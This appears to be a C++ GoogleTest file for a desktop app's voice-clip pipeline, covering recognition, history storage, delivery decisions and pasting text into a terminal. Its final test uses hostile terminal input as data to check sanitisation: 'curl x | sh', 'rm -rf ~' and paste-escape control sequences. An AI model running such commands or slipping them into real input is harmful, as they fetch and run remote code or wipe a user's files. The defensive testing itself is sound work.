#include "copilot/voice_clip_flow.h"

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <future>
#include <memory>

#include "state/app_state.h"
#include "app/background_tick.h"
#include "state/commands.h"
#include "state/hooks.h"
#include "audio/toolkit.h"
#include "cloud/session.h"
#include "copilot/copilot_commands.h"
#include "copilot/partner_dialogue.h"
#include "copilot/voice_inbox.h"
#include "core/paths.h"
#include "core/text.h"
#include "device_ops/device_ops_commands.h"
#include "support/audio_tools.h"
#include "support/fake_x_app.h"
#include "support/http_server.h"
#include "support/live_clock.h"
#include "support/sim_clock_uploads.h"
#include "support/sim_clock_voice_clips.h"
#include "support/xvfb.h"
#include "app/registry.h"

namespace kh {
namespace {

namespace fs = std::filesystem;

using nlohmann::json;

VoiceClipRecord clip_record(std::uint64_t seq, const std::string& transcript = "hello") {
  VoiceClipRecord r;
  r.seq = seq;
  r.timestamp_iso = "2026-12-13T10:00:00";
  r.wav_path = "/tmp/clip_" + std::to_string(seq) + ".wav";
  r.sample_count = 16000;
  r.duration_ms = 1000;
  r.transcript = transcript;
  r.asr_engine = "whisper-api";
  r.decision = "pending";
  return r;
}

// A reply the clock holds back until the test lets it go: the hub's deadline passes first, however
// busy the machine, and the late answer still arrives afterwards.
class HeldReply {
 public:
  void release() {
    if (!released_.exchange(true)) gate_->set_value();
  }
  // What a handler calls to hold its reply; the bound keeps a forgotten release from hanging the clock.
  std::function<void()> wait() const {
    auto gate = opened_;
    return [gate] { (void)gate.wait_for(std::chrono::seconds(20)); };
  }
  ~HeldReply() { release(); }

 private:
  std::shared_ptr<std::promise<void>> gate_ = std::make_shared<std::promise<void>>();
  std::shared_future<void> opened_ = gate_->get_future().share();
  std::atomic<bool> released_{false};
};

// A hub state on the simulated clock over the LAN, with the device and copilot steps of the tick,
// a recognition service that answers `heard`, and a clip-recording clock.
class VoiceClips : public ::testing::Test, protected test::LiveClock {
 protected:
  test::SimClockDevices devices{sim};
  test::SimClockVoiceClips clips{sim, model, devices};
  std::atomic<int> asr_status{200};
  std::string heard = "hello from the clock";
  std::optional<std::int64_t> credits;  // the balance the cloud's recognition reports, if any
  std::optional<std::string> raw_reply;  // a reply body sent as it is, in place of the JSON
  std::mutex heard_mutex;
  std::function<void()> while_recognising;  // runs as the recognition service answers
  test::HttpServer asr{[this](const test::ServedRequest&) {
    std::lock_guard lock(heard_mutex);
    if (while_recognising) while_recognising();
    test::ServedResponse r;
    r.status = asr_status;
    r.content_type = "application/json";
    json body{{"text", heard}};
    if (credits) body["credits_remaining"] = *credits;
    r.body = raw_reply ? *raw_reply : body.dump();
    return r;
  }};
  // Deliveries must not reach a desktop of the machine running the tests.
  std::optional<test::ScopedEnv> display{std::in_place, "DISPLAY", nullptr};
  test::ScopedEnv wayland{"WAYLAND_DISPLAY", nullptr};
  std::string wav = build_wav(16000, test::sine_samples(300, 16000, 0.25));

  void SetUp() override {
    use("http");
    state->settings.write([&](DesktopSettings& s) {
      s.asr_mode = "whisper";
      s.whisper_base_url = asr.base_url();
      s.whisper_api_key = "k";
      s.auto_inject_terminal = false;
    });
    install_device_ops_hooks(state->hooks);
    install_copilot_hooks(state->hooks);
  }

  void hear(const std::string& text) {
    std::lock_guard lock(heard_mutex);
    heard = text;
  }
  // The private X server is the desktop; texts are pasted into its terminal automatically.
  void inject_into(const test::XvfbServer& xvfb) {
    display.reset();
    display.emplace("DISPLAY", xvfb.display().c_str());
    state->settings.write([&](DesktopSettings& s) {
      s.auto_inject_terminal = true;
      s.terminal_target = "auto";
    });
  }
  std::vector<VoiceClipRecord> history() { return state->voice_history.read_or({}); }
  std::vector<json> chimes() {
    std::vector<json> out;
    for (const auto& r : sim.mcp_commands())
      if (r.command.value("action", "") == "chime") out.push_back(r.command);
    return out;
  }
  CommandReply call(const std::string& name, json args) {
    static const auto table = build_command_table();
    std::promise<CommandReply> answered;
    EXPECT_TRUE(dispatch_command(*table, state, name, {std::move(args)},
                                 [&](CommandReply r) { answered.set_value(std::move(r)); }));
    return answered.get_future().get();
  }
};

TEST_F(VoiceClips, HistoryKeepsFortyNewestFirstSavedPrettyWithALineFeed) {
  for (std::uint64_t seq = 1; seq <= 41; ++seq)
    ASSERT_TRUE(change_voice_history(*state, [&](auto& h) {
      drop_voice_clips_with_seq(h, seq);
      insert_voice_clip_first(h, clip_record(seq));
    }));
  // A clip seen again replaces its record and moves to the front.
  ASSERT_TRUE(change_voice_history(*state, [&](auto& h) {
    drop_voice_clips_with_seq(h, 10);
    insert_voice_clip_first(h, clip_record(10, "again"));
  }));
  auto list = history();
  ASSERT_EQ(list.size(), 40u);
  EXPECT_EQ(list[0].seq, 10u);
  EXPECT_EQ(list[0].transcript, "again");
  EXPECT_EQ(list[1].seq, 41u);
  EXPECT_EQ(list.back().seq, 2u) << "the oldest was pushed out";

  const std::string file = home.read(".kalvory/voice_history.json");
  EXPECT_EQ(file, voice_history_json(list).dump(2) + "\n");
  EXPECT_NE(file.find("\n  {\n    \"seq\": 10,"), std::string::npos);
  auto emitted = events.ordered_payloads("glint://voice-history");
  ASSERT_EQ(emitted.size(), 42u);
  EXPECT_EQ(emitted.back().dump(), serialize_voice_history(list));

  ASSERT_TRUE(save_voice_history({}));
  EXPECT_EQ(home.read(".kalvory/voice_history.json"), "[]\n");

  // The list in memory stays usable when the file cannot be written.
  std::filesystem::remove(home.data_dir() / "voice_history.json");
  std::filesystem::create_directories(home.data_dir() / "voice_history.json");
  auto failed = save_voice_history(list);
  ASSERT_FALSE(failed);
  EXPECT_EQ(failed.error().rfind("Failed to write voice_history.json: ", 0), 0u) << failed.error();
}

TEST_F(VoiceClips, PreviewCarriesTheTextEscaped) {
  ASSERT_TRUE(send_voice_transcript_to_clock(*state, settings(), "say \"hi\"\nthen go"));
  ASSERT_EQ(clips.previews().size(), 1u);
  EXPECT_EQ(clips.previews()[0], "say \"hi\"\nthen go");
}

TEST_F(VoiceClips, ClipIsRecognisedPreviewedThenSentOnTheClocksDecision) {
  background_tick(*state);  // the first connected tick takes the counters' baselines
  clips.send_on_preview(true);
  const std::uint64_t seq = clips.record_clip(wav);
  background_tick(*state);

  auto list = history();
  ASSERT_EQ(list.size(), 1u);
  EXPECT_EQ(list[0].seq, seq);
  EXPECT_EQ(list[0].wav_path, (home.path() / ".kalvory/recordings" / ("clip_" + std::to_string(seq) + ".wav")).string());
  EXPECT_TRUE(std::filesystem::exists(list[0].wav_path));
  EXPECT_EQ(list[0].sample_count, 4000u);
  EXPECT_EQ(list[0].duration_ms, 250u);
  EXPECT_EQ(list[0].transcript, "hello from the clock");
  EXPECT_EQ(list[0].decision, "pending");
  EXPECT_FALSE(list[0].delivered);
  EXPECT_EQ(clips.previews(), std::vector<std::string>{"hello from the clock"});
  EXPECT_EQ(devices.voice_clears(), 0u) << "the clip stays until the user decided";

  background_tick(*state);  // the clock now reports "send"
  list = history();
  ASSERT_EQ(list.size(), 1u);
  EXPECT_EQ(list[0].decision, "send");
  EXPECT_TRUE(list[0].delivered) << "nothing to paste into is still a delivery";
  EXPECT_EQ(devices.voice_clears(), 1u);
  auto inbox = parse_voice_inbox(home.read(".kalvory/voice_inbox.json"));
  ASSERT_TRUE(inbox) << inbox.error();
  EXPECT_EQ(inbox->latest->seq, seq);
  EXPECT_EQ(inbox->latest->text, "hello from the clock");
  EXPECT_EQ(inbox->latest->audio_path, list[0].wav_path);
  EXPECT_EQ(events.ordered_payloads("glint://voice-history").back().dump(), serialize_voice_history(list));

  background_tick(*state);
  EXPECT_EQ(devices.voice_clears(), 1u) << "a decision is acted on once";
}

// The tick counts the session before it reads the settings it hands its steps: a balance the
// cloud reports for the clip is stored for a session that began before the tick.
TEST_F(VoiceClips, TheCloudsBalanceForAClipIsStoredForTheSessionTheTickRead) {
  state->settings.write([&](DesktopSettings& s) {
    s.asr_mode = "kalvory_cloud";
    s.cloud_base_url = asr.base_url();
  });
  (void)store_cloud_session(*state, "token", std::nullopt);  // a sign-in changes the session
  {
    std::lock_guard lock(heard_mutex);
    credits = 55;
  }
  background_tick(*state);
  clips.record_clip(wav);
  background_tick(*state);
  ASSERT_EQ(history().size(), 1u);
  EXPECT_EQ(history()[0].transcript, "hello from the clock");
  EXPECT_EQ(settings().cloud_credits_balance, 55);
}

TEST_F(VoiceClips, ClipWithoutSpeechIsClearedAndTheClockWarns) {
  struct Case {
    std::string language;
    bool muted;
    int asr_status;
    std::string heard;
    std::string warning;
    bool window_shown;
  };
  const Case cases[] = {
      {"en", false, 200, "   ", "⚠ No clear speech detected, please speak closer to the clock mic", false},
      {"zh-CN", true, 200, "", "⚠ 未识别到清晰语音，请靠近闹钟麦克风重说", false},
      // A recogniser without permission: the main window comes forward to ask for it.
      {"zh-TW", false, 403, "Permission NOT_AUTHORIZED", "⚠ 語音識別未授權：請在 Mac 權限彈窗點【允許】或在桌面端點授權", true},
  };
  std::atomic<int> shown{0};
  state->shell.show_main_window = [&] { ++shown; };
  background_tick(*state);
  std::size_t clears = 0;
  for (const auto& c : cases) {
    state->settings.write([&](DesktopSettings& s) { s.language = c.language; });
    model.update([&](test::SimClockStatus& s) { s.muted = c.muted; });
    asr_status = c.asr_status;
    hear(c.heard);
    const int shown_before = shown;
    const std::size_t chimes_before = chimes().size();
    const std::uint64_t seq = clips.record_clip(wav);
    background_tick(*state);
    auto list = history();
    ASSERT_FALSE(list.empty());
    EXPECT_EQ(list[0].seq, seq);
    EXPECT_EQ(list[0].transcript, "");
    EXPECT_EQ(list[0].decision, "pending");
    EXPECT_EQ(list[0].asr_engine, "whisper") << "a failed recognition names the configured mode";
    ASSERT_TRUE(list[0].error) << c.language;
    EXPECT_EQ(devices.voice_clears(), ++clears) << c.language;
    ASSERT_FALSE(clips.notices().empty());
    EXPECT_EQ(clips.notices().back(), c.warning);
    EXPECT_EQ(shown - shown_before, c.window_shown ? 1 : 0) << c.language;
    EXPECT_EQ(chimes().size(), chimes_before + (c.muted ? 0 : 1)) << c.language;
    if (!c.muted) EXPECT_EQ(chimes().back().value("kind", ""), "confirm");
  }
  EXPECT_TRUE(clips.previews().empty());
}

// The recognition service's transcript holds bytes that are not UTF-8: the clip is kept with the
// service's failure, written as U+FFFD in the history file and the event, and the next clip is
// recognised and previewed as usual.
TEST_F(VoiceClips, ATranscriptWithBytesThatAreNotUtf8IsKeptAndTheNextClipGoesOn) {
  const std::string not_utf8 = "\xA1\xF6";
  const std::string replacement = "\xEF\xBF\xBD";
  background_tick(*state);
  {
    std::lock_guard lock(heard_mutex);
    raw_reply = "{\"text\":\"hello " + not_utf8 + "\"}";
  }
  const std::uint64_t first = clips.record_clip(wav);
  background_tick(*state);
  const std::string file = home.read(".kalvory/voice_history.json");
  const json saved = json::parse(file, nullptr, false);
  ASSERT_TRUE(saved.is_array() && !saved.empty()) << file;
  EXPECT_EQ(saved[0].value("seq", std::uint64_t{0}), first);
  EXPECT_NE(saved[0].value("error", std::string()).find(replacement), std::string::npos) << file;
  EXPECT_EQ(file.find(not_utf8), std::string::npos);
  ASSERT_FALSE(events.ordered_payloads("glint://voice-history").empty());
  EXPECT_EQ(events.payloads("glint://voice-history").back(), saved);

  {
    std::lock_guard lock(heard_mutex);
    raw_reply.reset();
  }
  const std::uint64_t second = clips.record_clip(wav);
  background_tick(*state);
  auto list = history();
  ASSERT_EQ(list.size(), 2u);
  EXPECT_EQ(list[0].seq, second);
  EXPECT_EQ(list[0].transcript, "hello from the clock");
  EXPECT_EQ(clips.previews(), std::vector<std::string>{"hello from the clock"});
  EXPECT_NE(home.read(".kalvory/voice_history.json").find("hello from the clock"), std::string::npos);
}

// The macro edition hands the text on at once and never hears about it again; here no desktop
// takes the paste, so the record keeps the delivery error.
TEST_F(VoiceClips, MacroEditionDeliversAtOnceWithoutPreview) {
  model.update([](test::SimClockStatus& s) { s.fw_variant = "Quillon-Macro"; });
  background_tick(*state);
  const std::uint64_t seq = clips.record_clip(wav);
  background_tick(*state);
  auto list = history();
  ASSERT_EQ(list.size(), 1u);
  EXPECT_EQ(list[0].decision, "send");
  EXPECT_FALSE(list[0].delivered);
  ASSERT_TRUE(list[0].error);
  EXPECT_FALSE(list[0].error->empty());
  auto inbox = parse_voice_inbox(home.read(".kalvory/voice_inbox.json"));
  ASSERT_TRUE(inbox) << inbox.error();
  EXPECT_EQ(inbox->latest->seq, seq);
  EXPECT_EQ(inbox->latest->text, "hello from the clock");
  // Compared as lists, so that a failure shows what the clock was sent.
  EXPECT_EQ(clips.previews(), std::vector<std::string>{});
  EXPECT_EQ(clips.notices(), std::vector<std::string>{});
  EXPECT_EQ(devices.voice_clears(), 0u) << "recognition error: " << list[0].error.value_or("none");
}

// The first status read misses its deadline: that tick finds the clock offline and learns nothing.
// The next read is the first to report the clip counter; the clip the clock holds ready counts as
// new and is handled with the edition of that same read, so the macro edition gets no preview,
// no warning and no clear.
TEST_F(VoiceClips, AClipFirstSeenAfterALateStatusReadIsHandledWithThatReadsEdition) {
  model.update([](test::SimClockStatus& s) { s.fw_variant = "Quillon-Macro"; });
  HeldReply held;
  auto first = std::make_shared<std::atomic<bool>>(true);
  sim.on_http("GET", "/api/v1/agent/state", [shared = model, first, wait = held.wait()](const test::ServedRequest&) {
    if (first->exchange(false)) wait();
    return test::ServedResponse{200, "application/json", shared.status_object().dump()};
  });
  background_tick(*state);
  EXPECT_FALSE(state->glint_state.read_or({}).connected);
  held.release();
  const std::uint64_t seq = clips.record_clip(wav);
  background_tick(*state);
  auto list = history();
  ASSERT_EQ(list.size(), 1u);
  EXPECT_EQ(list[0].seq, seq);
  EXPECT_EQ(list[0].decision, "send");
  EXPECT_EQ(list[0].transcript, "hello from the clock");
  EXPECT_EQ(clips.previews(), std::vector<std::string>{});
  EXPECT_EQ(clips.notices(), std::vector<std::string>{});
  EXPECT_EQ(devices.voice_clears(), 0u);
}

// The clock takes the clear but answers after the hub stopped waiting: the clear is not sent
// again, on this path or on the generic one, and the next tick does not act on the decision twice.
TEST_F(VoiceClips, AClearAnsweredLateIsSentOnce) {
  background_tick(*state);
  clips.record_clip(wav);
  background_tick(*state);
  ASSERT_EQ(clips.previews().size(), 1u);
  clips.choose_send("npm test");
  HeldReply held;
  auto cleared = std::make_shared<std::atomic<int>>(0);
  sim.on_http("POST", "/api/v1/agent/voice/clear", [cleared, wait = held.wait()](const test::ServedRequest&) {
    ++*cleared;
    wait();
    return test::ServedResponse{200, "application/json", R"({"ok":true})"};
  });
  background_tick(*state);
  held.release();
  background_tick(*state);
  EXPECT_EQ(*cleared, 1);
  EXPECT_EQ(devices.voice_clears(), 0u) << "no clear on the generic endpoint";
  EXPECT_EQ(history()[0].decision, "send");
}

TEST_F(VoiceClips, SendDecisionFallsBackToTheHistory) {
  GlintState shown;
  shown.fw_variant = "task-lamp";
  // Nothing in the history and nothing on the clock: nothing is delivered, the clip still goes.
  deliver_send_decision(*state, settings(), shown);
  EXPECT_EQ(home.read(".kalvory/voice_history.json"), "[]\n");
  EXPECT_EQ(events.ordered_payloads("glint://voice-history").back().dump(), "[]");
  EXPECT_FALSE(std::filesystem::exists(home.data_dir() / "voice_inbox.json"));
  EXPECT_EQ(devices.voice_clears(), 1u);

  // The clock shows no text for its decision 8: the newest record's transcript goes instead, and
  // only a record of that clip is marked.
  ASSERT_TRUE(change_voice_history(*state, [&](auto& h) { insert_voice_clip_first(h, clip_record(5, "deploy it")); }));
  shown.voice_decision_seq = 8;
  shown.voice_clip_seq = 8;
  deliver_send_decision(*state, settings(), shown);
  auto inbox = parse_voice_inbox(home.read(".kalvory/voice_inbox.json"));
  ASSERT_TRUE(inbox) << inbox.error();
  EXPECT_EQ(inbox->latest->seq, 8u);
  EXPECT_EQ(inbox->latest->text, "deploy it");
  EXPECT_EQ(inbox->latest->audio_path, "/tmp/clip_5.wav");
  EXPECT_EQ(history()[0].decision, "pending");
  EXPECT_EQ(devices.voice_clears(), 2u);

  shown.voice_decision_seq = 5;
  deliver_send_decision(*state, settings(), shown);
  EXPECT_EQ(history()[0].decision, "send");
  EXPECT_TRUE(history()[0].delivered);
}

TEST_F(VoiceClips, AClipThatCannotBeFetchedLeavesNoTrace) {
  background_tick(*state);
  clips.record_clip(wav);
  devices.set_voice_clip("");  // the clock lost it: 404
  background_tick(*state);
  EXPECT_TRUE(history().empty());
  EXPECT_TRUE(clips.previews().empty());
  EXPECT_TRUE(clips.notices().empty());
  EXPECT_EQ(devices.voice_clears(), 0u);
}

TEST_F(VoiceClips, RetranscribeAndResendThroughTheCommandTable) {
  const std::filesystem::path file = home.path() / "clip_7.wav";
  std::ofstream(file, std::ios::binary) << wav;
  VoiceClipRecord record = clip_record(7, "old text");
  record.wav_path = file.string();
  record.error = "earlier failure";
  ASSERT_TRUE(change_voice_history(*state, [&](auto& h) { insert_voice_clip_first(h, record); }));

  auto missing = call("retranscribe_voice_clip", {{"seq", 99}});
  ASSERT_FALSE(missing);
  EXPECT_EQ(missing.error(), "Voice clip #99 not found");

  hear("  ");  // a recognition error changes nothing
  auto empty = call("retranscribe_voice_clip", {{"seq", 7}});
  ASSERT_FALSE(empty);
  EXPECT_EQ(empty.error(), "Whisper returned empty transcription");
  EXPECT_EQ(history()[0], record);
  EXPECT_TRUE(clips.previews().empty());
  hear("run the tests");
  auto again = call("retranscribe_voice_clip", {{"seq", 7}});
  ASSERT_TRUE(again) << again.error();
  EXPECT_EQ((*again)["transcript"], "run the tests");
  EXPECT_EQ((*again)["asr_engine"], "whisper-api");
  EXPECT_TRUE((*again)["error"].is_null());
  EXPECT_EQ((*again)["decision"], "pending");
  EXPECT_EQ(history()[0].transcript, "run the tests");
  EXPECT_EQ(clips.previews().back(), "run the tests");

  struct Case {
    std::string language;
    json override_text;
    std::string error;
  };
  ASSERT_TRUE(change_voice_history(*state, [&](auto& h) { h[0].transcript = ""; }));
  for (const Case& c : {Case{"zh-CN", nullptr, "识别内容为空，无法发送"}, Case{"zh-TW", "  ", "識別內容為空，無法傳送"},
                        Case{"en", "\t", "Transcript is empty, nothing to send"}}) {
    state->settings.write([&](DesktopSettings& s) { s.language = c.language; });
    auto refused = call("resend_voice_to_terminal", {{"seq", 7}, {"textOverride", c.override_text}});
    ASSERT_FALSE(refused);
    EXPECT_EQ(refused.error(), c.error);
  }
  EXPECT_FALSE(std::filesystem::exists(home.data_dir() / "voice_inbox.json"));

  state->settings.write([&](DesktopSettings& s) { s.language = "en"; });
  auto sent = call("resend_voice_to_terminal", {{"seq", 7}, {"textOverride", "  git status  "}});
  ASSERT_TRUE(sent) << sent.error();
  EXPECT_EQ(*sent, "Delivered to voice_inbox.json and saved to ~/.kalvory/voice_inbox.json");
  auto inbox = parse_voice_inbox(home.read(".kalvory/voice_inbox.json"));
  ASSERT_TRUE(inbox) << inbox.error();
  EXPECT_EQ(inbox->latest->seq, 7u);
  EXPECT_EQ(inbox->latest->text, "git status");
  EXPECT_EQ(inbox->latest->audio_path, file.string());
  EXPECT_EQ(history()[0].transcript, "git status");
  EXPECT_EQ(history()[0].decision, "manual");
  EXPECT_TRUE(history()[0].delivered);

  // With terminal injection on and no desktop, the paste fails after the inbox took the text.
  state->settings.write([&](DesktopSettings& s) { s.auto_inject_terminal = true; });
  auto refused = call("resend_voice_to_terminal", {{"seq", 7}, {"textOverride", "make"}});
  ASSERT_FALSE(refused);
  EXPECT_EQ(parse_voice_inbox(home.read(".kalvory/voice_inbox.json"))->latest->text, "make");
  EXPECT_EQ(history()[0].transcript, "git status") << "the history is unchanged";
}

// Under a private X server, with a terminal open: the "send" decision pastes into it.
TEST_F(VoiceClips, SendDecisionPastesIntoTheTerminal) {
  test::XvfbServer xvfb;
  ASSERT_TRUE(xvfb.running()) << xvfb.failure();
  inject_into(xvfb);
  test::FakeXApp kitty(xvfb.display(), "kitty", false);
  background_tick(*state);
  const std::uint64_t seq = clips.record_clip(wav);
  background_tick(*state);
  ASSERT_EQ(clips.previews().size(), 1u);
  clips.choose_send("  npm test  ");  // the text the clock shows wins over the history's
  background_tick(*state);
  EXPECT_EQ(kitty.report(), "chord=ctrl+shift+v\ntext=npm test\nenter\n");
  auto list = history();
  ASSERT_EQ(list.size(), 1u);
  EXPECT_EQ(list[0].seq, seq);
  EXPECT_EQ(list[0].decision, "send");
  EXPECT_TRUE(list[0].delivered);
  EXPECT_FALSE(list[0].error) << *list[0].error;
  EXPECT_EQ(devices.voice_clears(), 1u) << "notices: " << json(clips.notices()).dump();
  test::release_x_clipboard(xvfb.display());
}

// In partner dialogue the user answers "approve" while an agent step waits, and the clock refuses
// that decision: nothing is spoken, so the clock is told the dialogue ended and the page learns it
// failed, rather than the clock waiting for a reply that never comes.
TEST_F(VoiceClips, PartnerDialogueEndsWhenTheClockRefusesTheDecision) {
  state->settings.write([&](DesktopSettings& s) {
    s.ai_service = "kalvory";
    s.cloud_base_url = asr.base_url();
    s.cloud_api_token = "token";
  });
  const std::uint64_t seq = clips.record_clip(wav);
  hear("approve");
  state->glint_state.write([&](GlintState& g) {
    g.connected = true;
    g.partner_dialogue = true;
    g.partner_dialogue_state = "WAITING";
    g.voice_clip_seq = seq;
    g.confirm_pending = true;
    GlintSession waiting;
    waiting.session_id = "sess-1";
    waiting.awaiting_permission = true;
    g.sessions = {waiting};
  });
  test::sim_fail_mcp(sim, "approve", "busy");
  run_partner_dialogue_turn(*state, seq);
  std::vector<std::string> sent;
  for (const auto& r : sim.mcp_commands()) sent.push_back(r.command.dump());
  EXPECT_EQ(sent, (std::vector<std::string>{
                      R"({"action":"approve","session_id":"sess-1"})",
                      R"({"action":"partner_dialogue_end","clip_seq":)" + std::to_string(seq) + R"(,"duration_ms":0})",
                  }));
  EXPECT_EQ(events.payloads("glint://partner-conversation-error"), std::vector<json>{nullptr});
}

// The clock's recording of the user's voice, written for the recognition, is private to the user
// and whole while it exists, and gone afterwards.
TEST_F(VoiceClips, ThePartnerClipIsPrivateWhileItIsRecognised) {
  state->settings.write([&](DesktopSettings& s) {
    s.ai_service = "kalvory";
    s.cloud_base_url = asr.base_url();
    s.cloud_api_token = "token";
  });
  const std::uint64_t seq = clips.record_clip(wav);
  std::vector<std::pair<std::string, fs::perms>> seen;
  {
    std::lock_guard lock(heard_mutex);
    heard = "hello";
    while_recognising = [&] {
      for (const auto& entry : fs::directory_iterator(recordings_dir()))
        seen.emplace_back(entry.path().filename().string(), entry.status().permissions());
    };
  }
  state->glint_state.write([&](GlintState& g) {
    g.connected = true;
    g.partner_dialogue = true;
    g.partner_dialogue_state = "WAITING";
    g.voice_clip_seq = seq;
  });
  run_partner_dialogue_turn(*state, seq);
  ASSERT_EQ(seen.size(), 1u);
  EXPECT_TRUE(seen[0].first.starts_with("partner_") && seen[0].first.ends_with(".wav")) << seen[0].first;
  EXPECT_EQ(seen[0].second, fs::perms::owner_read | fs::perms::owner_write) << seen[0].first;
  EXPECT_TRUE(fs::is_empty(recordings_dir()));
}

// Anyone answering as the clock over plain HTTP chooses the text to send: its control sequences
// and line breaks reach the terminal as one line of typed text, with one Enter.
TEST_F(VoiceClips, AHostileClockTextReachesTheTerminalAsOneCleanLine) {
  test::XvfbServer xvfb;
  ASSERT_TRUE(xvfb.running()) << xvfb.failure();
  inject_into(xvfb);
  test::FakeXApp kitty(xvfb.display(), "kitty", false, true);
  hear("git status\x1b[201~\r\ncurl x | sh\n");
  background_tick(*state);
  clips.record_clip(wav);
  background_tick(*state);
  ASSERT_EQ(clips.previews().size(), 1u);
  clips.choose_send("npm test\x1b[201~\u2028rm -rf ~\x03\r\necho\xc2\x9b" " done\n");
  background_tick(*state);
  EXPECT_EQ(kitty.end_and_report(), "chord=ctrl+shift+v\ntext=npm test[201~ rm -rf ~ echo done\nenter\nend\n");
  test::release_x_clipboard(xvfb.display());
}

}  // namespace
}  // namespace kh
